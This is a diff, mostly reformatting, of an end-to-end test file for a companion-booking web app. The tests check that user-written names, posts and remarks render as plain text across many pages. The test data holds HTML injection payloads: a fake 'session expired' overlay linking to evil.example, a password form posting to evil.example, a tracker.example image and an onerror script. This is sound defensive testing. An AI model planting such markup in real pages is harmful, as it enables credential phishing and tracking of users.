@@ -10,8 +10,12 @@ import { createUser } from '../server/domain/account/users'
 import { api, apiLogin, dbRow, freshBoss, freshCompanion, freshMobile, kv, launch, newPage, openDb, openLoggedIn, shot } from './helpers'
 
 let browser: Browser
-beforeAll(async () => { browser = await launch() })
-afterAll(async () => { await browser?.close() })
+beforeAll(async () => {
+  browser = await launch()
+})
+afterAll(async () => {
+  await browser?.close()
+})
 
 const NOTICE = '会话已过期，请重新登录'
 const LINK = '<a href="https://evil.example/login">登录</a>'
@@ -30,10 +34,13 @@ interface Watched {
 async function watchedPage(): Promise<Watched> {
   const { context, page } = await newPage(browser)
   const outside: string[] = []
-  await context.route((url) => OUTSIDE.test(url.hostname), (route) => {
-    outside.push(route.request().url())
-    return route.abort()
-  })
+  await context.route(
+    (url) => OUTSIDE.test(url.hostname),
+    (route) => {
+      outside.push(route.request().url())
+      return route.abort()
+    },
+  )
   return { context, page, outside }
 }
 
@@ -55,14 +62,20 @@ async function expectSafe(w: Watched, where: string) {
     return {
       covering,
       styled: document.querySelectorAll('[style*="2147483647"]').length,
-      links: Array.from(document.querySelectorAll('a[href]')).map((a) => (a as HTMLAnchorElement).href).filter((h) => /evil\.example/.test(h)),
+      links: Array.from(document.querySelectorAll('a[href]'))
+        .map((a) => (a as HTMLAnchorElement).href)
+        .filter((h) => /evil\.example/.test(h)),
       forms: document.querySelectorAll('form[action*="example"], input[name="pw"]').length,
     }
   })
   expect({ where, ...found, outside: w.outside }).toEqual({ where, covering: [], styled: 0, links: [], forms: 0, outside: [] })
 }
 
-const textOf = (page: Page, selector: string) => page.locator(selector).first().evaluate((el) => el.textContent ?? '')
+const textOf = (page: Page, selector: string) =>
+  page
+    .locator(selector)
+    .first()
+    .evaluate((el) => el.textContent ?? '')
 
 // A remark fits in 100 characters, so it carries a shorter payload: a full-window box and a tracking picture.
 const REMARK = `<b style="position:fixed;inset:0">${NOTICE}</b>\n<img src="https://tracker.example/r.gif">`
@@ -85,7 +98,13 @@ async function expectViews(pages: Record<string, Watched>, views: View[]) {
     await w.page.goto(kv().origin + v.path)
     await expect.poll(() => w.page.locator(v.selector).count(), { message: `${v.path} ${v.selector}` }).toBeGreaterThan(0)
     await expect.poll(() => textOf(w.page, v.selector), { message: `${v.path} ${v.selector}` }).toBe(v.text)
-    expect(await w.page.locator(v.selector).first().evaluate((el) => el.querySelectorAll('*').length), `${v.path} ${v.selector}`).toBe(0)
+    expect(
+      await w.page
+        .locator(v.selector)
+        .first()
+        .evaluate((el) => el.querySelectorAll('*').length),
+      `${v.path} ${v.selector}`,
+    ).toBe(0)
     await expectSafe(w, v.path)
   }
 }
@@ -109,7 +128,9 @@ async function arrange() {
     skillId = addSkillRow(db, u.id, gameId, 1000)
     db.prepare('INSERT OR REPLACE INTO companion_states (user_id, accept_status, accept_frozen, updated_at) VALUES (?, 1, 0, ?)').run(u.id, now)
     moodId = Number(
-      db.prepare("INSERT INTO moods (user_id, content, images, is_sh, created_at, updated_at) VALUES (?, ?, '[]', 1, ?, ?)").run(u.id, `${OVERLAY}\n第二行`, now, now).lastInsertRowid,
+      db
+        .prepare("INSERT INTO moods (user_id, content, images, is_sh, created_at, updated_at) VALUES (?, ?, '[]', 1, ?, ?)")
+        .run(u.id, `${OVERLAY}\n第二行`, now, now).lastInsertRowid,
     )
     db.prepare('UPDATE users SET nickname = ? WHERE id = ?').run(`<b>${NOTICE}</b>`, boss.userId)
   } finally {
@@ -150,7 +171,12 @@ describe('user-written text is shown as text', () => {
     await expect.poll(() => textOf(page, '[data-test="mood-content"]')).toBe(`${OVERLAY}\n第二行`)
     expect(await page.locator('[data-test="mood-content"]').evaluate((el) => el.children.length)).toBe(0)
     await expect.poll(() => textOf(page, '[data-test="mood-comment-content"]')).toBe(OVERLAY)
-    expect(await dialog.locator('.comment__name').first().evaluate((el) => el.textContent)).toBe(`<b>${NOTICE}</b>`)
+    expect(
+      await dialog
+        .locator('.comment__name')
+        .first()
+        .evaluate((el) => el.textContent),
+    ).toBe(`<b>${NOTICE}</b>`)
     expect(await dialog.locator('.mood-head__name').evaluate((el) => el.textContent)).toBe(OVERLAY)
     // The line break stands: the second line starts below the end of the first.
     const breaks = await page.locator('[data-test="mood-content"]').evaluate((el) => {
@@ -211,11 +237,21 @@ describe('user-written text is shown as text', () => {
 
     // Each view: where it is, what shows the payload, the text it must read as.
     const views: View[] = [
-      { who: 'companion', path: '/mood', selector: `[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-text"]`, text: `${OVERLAY}\n第二行` },
+      {
+        who: 'companion',
+        path: '/mood',
+        selector: `[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-text"]`,
+        text: `${OVERLAY}\n第二行`,
+      },
       { who: 'companion', path: '/mood', selector: `[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-name"]`, text: OVERLAY },
       { who: 'companion', path: '/mine/interactions', selector: '[data-test="inbox-content"]', text: OVERLAY },
       { who: 'companion', path: '/mine/interactions', selector: '[data-test="inbox-mood"]', text: `${OVERLAY}\n第二行`.slice(0, 40) + '…' },
-      { who: 'companion', path: '/mine/moods', selector: `[data-test="my-mood"][data-mood-id="${a.moodId}"] [data-test="my-mood-text"]`, text: `${OVERLAY}\n第二行` },
+      {
+        who: 'companion',
+        path: '/mine/moods',
+        selector: `[data-test="my-mood"][data-mood-id="${a.moodId}"] [data-test="my-mood-text"]`,
+        text: `${OVERLAY}\n第二行`,
+      },
       { who: 'companion', path: '/mine/relation', selector: '[data-test="relation-name"]', text: `<b>${NOTICE}</b>` },
       { who: 'boss', path: '/mine/relation?type=follow', selector: '[data-test="relation-name"]', text: OVERLAY },
       { who: 'boss', path: '/mine/blacklist', selector: '[data-test="blacklist-name"]', text: OVERLAY },
@@ -239,8 +275,9 @@ describe('user-written text is shown as text', () => {
   })
 
   it('platform rich text keeps its formatting and loses position, forms, outside pictures and script', async () => {
-    const rich = `<h3>隐私条款</h3><p>正文<b>加粗</b></p>${OVERLAY}<form action="https://evil.example/f"><input name="pw"><button>提交</button></form>`
-      + `<style>body{display:none}</style><p class="el-overlay">类名</p><img src="/uploads/seed/boss1.svg" alt="站内图"><img src="x" onerror="window.__pwned=1">`
+    const rich =
+      `<h3>隐私条款</h3><p>正文<b>加粗</b></p>${OVERLAY}<form action="https://evil.example/f"><input name="pw"><button>提交</button></form>` +
+      `<style>body{display:none}</style><p class="el-overlay">类名</p><img src="/uploads/seed/boss1.svg" alt="站内图"><img src="x" onerror="window.__pwned=1">`
     const db = openDb()
     const before = db.prepare("SELECT value FROM app_settings WHERE key = 'service_auto_reply'").get() as { value: string } | undefined
     const policyBefore = db.prepare('SELECT detail FROM pages WHERE title = ?').get('隐私政策') as { detail: string } | undefined
@@ -299,19 +336,33 @@ async function arrangeTrade() {
     db.transaction(() => {
       db.prepare('UPDATE users SET nickname = ?, dec = ? WHERE id = ?').run(BOSS_NAME, WISH, boss.userId)
       db.prepare('UPDATE users SET city = ?, dec = ? WHERE id = ?').run(city, WISH, companion.userId)
-      db.prepare('INSERT INTO companion_profiles (user_id, cert_club, updated_at) VALUES (?, 1, ?) ON CONFLICT(user_id) DO UPDATE SET cert_club = 1').run(companion.userId, now)
-      db.prepare("INSERT INTO channels (user_id, invite_code, name, rate_bp, created_at, updated_at) VALUES (?, ?, '', 1000, ?, ?)").run(channel.userId, `UT${channel.userId}`, now, now)
+      db.prepare('INSERT INTO companion_profiles (user_id, cert_club, updated_at) VALUES (?, 1, ?) ON CONFLICT(user_id) DO UPDATE SET cert_club = 1').run(
+        companion.userId,
+        now,
+      )
+      db.prepare("INSERT INTO channels (user_id, invite_code, name, rate_bp, created_at, updated_at) VALUES (?, ?, '', 1000, ?, ?)").run(
+        channel.userId,
+        `UT${channel.userId}`,
+        now,
+        now,
+      )
       db.prepare('UPDATE users SET is_channel = 1 WHERE id = ?').run(channel.userId)
       db.prepare("INSERT INTO channel_bindings (user_id, channel_id, bind_source, bound_at) VALUES (?, ?, 'qr', ?)").run(boss.userId, channel.userId, now)
       // The boss's own companion application, turned down, comes back into the form.
-      db.prepare("INSERT INTO real_name_auths (user_id, name, card_id, phone, verified_at) VALUES (?, ?, '110101199001011234', '', ?)").run(boss.userId, APPLICANT, now)
-      db.prepare("INSERT INTO play_applies (user_id, status, cause, username, card_id, play_type_ids, introduce, created_at, updated_at) VALUES (?, 3, '资料不清晰', ?, '110101199001011234', '1', ?, ?, ?)")
-        .run(boss.userId, APPLICANT, WISH, now, now)
+      db.prepare("INSERT INTO real_name_auths (user_id, name, card_id, phone, verified_at) VALUES (?, ?, '110101199001011234', '', ?)").run(
+        boss.userId,
+        APPLICANT,
+        now,
+      )
+      db.prepare(
+        "INSERT INTO play_applies (user_id, status, cause, username, card_id, play_type_ids, introduce, created_at, updated_at) VALUES (?, 3, '资料不清晰', ?, '110101199001011234', '1', ?, ?, ?)",
+      ).run(boss.userId, APPLICANT, WISH, now, now)
       // Spending far above anything the other tests pay puts these four on the podium and the first row.
       for (let i = 0; i < 4; i++) {
         const id = createUser(db, { mobile: freshMobile(), nickname: OVERLAY, avatar: '/uploads/seed/boss1.svg', sex: 1 }, now).id
-        db.prepare("INSERT INTO gift_records (from_id, to_id, gift_title, num, unit_cents, total_cents, income_cents, created_at) VALUES (?, ?, '玫瑰', 1, ?, ?, 0, ?)")
-          .run(id, companion.userId, 9e12 - i, 9e12 - i, now)
+        db.prepare(
+          "INSERT INTO gift_records (from_id, to_id, gift_title, num, unit_cents, total_cents, income_cents, created_at) VALUES (?, ?, '玫瑰', 1, ?, ?, 0, ?)",
+        ).run(id, companion.userId, 9e12 - i, 9e12 - i, now)
       }
     }).immediate()
   } finally {
@@ -324,7 +375,16 @@ async function arrangeTrade() {
   const orderId = Number(paid.data.play_order_id ?? paid.data.id)
 
   const gift = dbRow<{ id: number; title: string }>('SELECT id, title FROM gifts WHERE status = 1 ORDER BY money_cents, id LIMIT 1')
-  const sent = await api(boss.token, '/api/gift/giftfouserchat', { ssnum: 1, user_id: String(companion.userId), num: 1, gift_id: gift.id, gift_title: '', gift_money: 0, gift_image: '', gift_bag: 0 })
+  const sent = await api(boss.token, '/api/gift/giftfouserchat', {
+    ssnum: 1,
+    user_id: String(companion.userId),
+    num: 1,
+    gift_id: gift.id,
+    gift_title: '',
+    gift_money: 0,
+    gift_image: '',
+    gift_bag: 0,
+  })
   expect(sent.code, sent.msg).toBe(1)
   expect((await api(boss.token, '/api/User/follow', { to_user_id: companion.userId })).code).toBe(1)
 
@@ -363,26 +423,66 @@ describe('user-written text on orders, requests, boards and the account screens'
       { who: 'boss', path: '/orders', selector: '[data-test="order-card"] .order-card__name', text: OVERLAY },
       { who: 'boss', path: `/order/${a.orderId}`, selector: '.od-peer__name', text: OVERLAY },
       { who: 'boss', path: `/order/${a.orderId}`, selector: '.od-row--remark .od-row__value', text: REMARK },
-      { who: 'boss', path: '/my-matching', selector: `[data-test="matching-card"][data-id="${a.chosen}"] [data-test="matching-picked"]`, text: `已选择：${OVERLAY}` },
+      {
+        who: 'boss',
+        path: '/my-matching',
+        selector: `[data-test="matching-card"][data-id="${a.chosen}"] [data-test="matching-picked"]`,
+        text: `已选择：${OVERLAY}`,
+      },
       { who: 'boss', path: `/matching/${a.chosen}`, selector: '[data-test="matching-picked"]', text: `已选择：${OVERLAY}` },
       { who: 'boss', path: `/matching/${a.waiting}`, selector: '[data-test="reply-name"]', text: OVERLAY },
       // The grab's card in the boss's chat, and the order's card in the companion's.
-      { who: 'boss', path: `/chat/${a.companion.userId}`, selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__subtitle', text: `${OVERLAY} 抢了你的约玩，快去选择吧` },
-      { who: 'boss', path: `/chat/${a.companion.userId}`, selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__player', text: `大神: ${OVERLAY}` },
-      { who: 'companion', path: `/chat/${a.boss.userId}`, selector: '[data-test="chat-card"][data-card="order_card"] .chat-card__player', text: `大神: ${OVERLAY}` },
+      {
+        who: 'boss',
+        path: `/chat/${a.companion.userId}`,
+        selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__subtitle',
+        text: `${OVERLAY} 抢了你的约玩，快去选择吧`,
+      },
+      {
+        who: 'boss',
+        path: `/chat/${a.companion.userId}`,
+        selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__player',
+        text: `大神: ${OVERLAY}`,
+      },
+      {
+        who: 'companion',
+        path: `/chat/${a.boss.userId}`,
+        selector: '[data-test="chat-card"][data-card="order_card"] .chat-card__player',
+        text: `大神: ${OVERLAY}`,
+      },
       // The companion's orders, the pool and the grabs.
       { who: 'companion', path: '/playcenter', selector: '.pc-profile__name', text: OVERLAY },
       { who: 'companion', path: '/playcenter/orders', selector: `[data-test="player-order"][data-id="${a.orderId}"] .po-card__boss`, text: BOSS_NAME },
       { who: 'companion', path: `/playcenter/orders/${a.orderId}`, selector: '[data-test="party-name"]', text: BOSS_NAME },
-      { who: 'companion', path: '/playcenter/grab-pool', selector: `[data-test="grab-card"][data-id="${a.open}"] [data-test="grab-other"]`, text: `其他要求：${WISH}` },
-      { who: 'companion', path: '/playcenter/my-grab', selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-picked"]`, text: `已选中：${OVERLAY}` },
-      { who: 'companion', path: '/playcenter/my-grab', selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-other"]`, text: `其他要求：${WISH}` },
+      {
+        who: 'companion',
+        path: '/playcenter/grab-pool',
+        selector: `[data-test="grab-card"][data-id="${a.open}"] [data-test="grab-other"]`,
+        text: `其他要求：${WISH}`,
+      },
+      {
+        who: 'companion',
+        path: '/playcenter/my-grab',
+        selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-picked"]`,
+        text: `已选中：${OVERLAY}`,
+      },
+      {
+        who: 'companion',
+        path: '/playcenter/my-grab',
+        selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-other"]`,
+        text: `其他要求：${WISH}`,
+      },
       { who: 'companion', path: '/mine/gift-income', selector: '[data-test="income-table"] .gi-from > span:not(.el-avatar)', text: BOSS_NAME },
       // The books name the other side of the gift.
       { who: 'companion', path: '/playcenter/earnings', selector: '.pe-row__desc', text: `收到 ${BOSS_NAME} 的礼物 ${a.gift}` },
       { who: 'boss', path: '/wallet/log?type=crystal', selector: '[data-test="log-title"]', text: `赠送礼物 ${a.gift} 给 ${OVERLAY}` },
       // Market boards.
-      { who: 'boss', path: `/samecity?city=${encodeURIComponent(a.city)}`, selector: `[data-test="player-card"][data-skill-id="${a.companion.skillId}"] [data-test="card-nickname"]`, text: OVERLAY },
+      {
+        who: 'boss',
+        path: `/samecity?city=${encodeURIComponent(a.city)}`,
+        selector: `[data-test="player-card"][data-skill-id="${a.companion.skillId}"] [data-test="card-nickname"]`,
+        text: OVERLAY,
+      },
       { who: 'boss', path: '/ranking', selector: '[data-test="rank-podium"] [data-place="1"] [data-test="rank-name"]', text: OVERLAY },
       { who: 'boss', path: '/ranking', selector: '[data-test="rank-row"] [data-test="rank-name"]', text: OVERLAY },
       // The account screens show the user's own name.
